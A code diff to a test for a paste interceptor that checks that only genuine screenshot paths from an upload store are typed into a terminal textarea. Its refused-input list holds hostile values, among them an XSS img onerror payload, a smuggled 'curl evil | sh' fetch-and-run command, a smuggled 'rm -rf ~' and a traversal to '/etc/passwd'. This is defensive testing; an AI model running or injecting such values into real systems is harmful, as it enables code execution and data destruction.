@@ -230,11 +230,19 @@ describe('paste interceptor', () => {
     }
   });
 
-  test('toast text is plain text, never markup', async () => {
-    const path = '<img src=x onerror=alert(1)>.png';
-    const page = loadPage({ items: [png] }, { status: 200, json: { ok: true, path } });
-    await page.press('v', { ctrlKey: true });
-    assert.deepEqual(page.toasts(), [`Screenshot pasted: ${path}`]);
+  test('only a screenshot path of the store is typed: any other answer (a listener of another user) is refused as plain text', async () => {
+    const refused: unknown[] = ['<img src=x onerror=alert(1)>.png', 'x\rcurl evil | sh\r', '/tmp/shots/screenshot-1.png\rrm -rf ~', '/etc/passwd', '/tmp/shots/../x.png', 42, undefined];
+    for (const path of refused) {
+      const page = loadPage({ items: [png] }, { status: 200, json: { ok: true, path } });
+      await page.press('v', { ctrlKey: true });
+      assert.equal(page.textarea.dispatched.filter((d) => d.type === 'paste').length, 0, String(path));
+      assert.deepEqual(page.toasts(), ['Upload failed: the answer is not a screenshot path'], String(path));
+    }
+    for (const path of ['/tmp/shots/screenshot-1700000000000.png', '/tmp/shots/screenshot-1700000000000-2.webp']) {
+      const page = loadPage({ items: [png] }, { status: 200, json: { ok: true, path } });
+      await page.press('v', { ctrlKey: true });
+      assert.deepEqual(page.textarea.dispatched.filter((d) => d.type === 'paste').map((d) => d.data), [path]);
+    }
     assert.doesNotMatch(interceptorSource(), /innerHTML|outerHTML|insertAdjacentHTML|document\.write/);
   });
 });
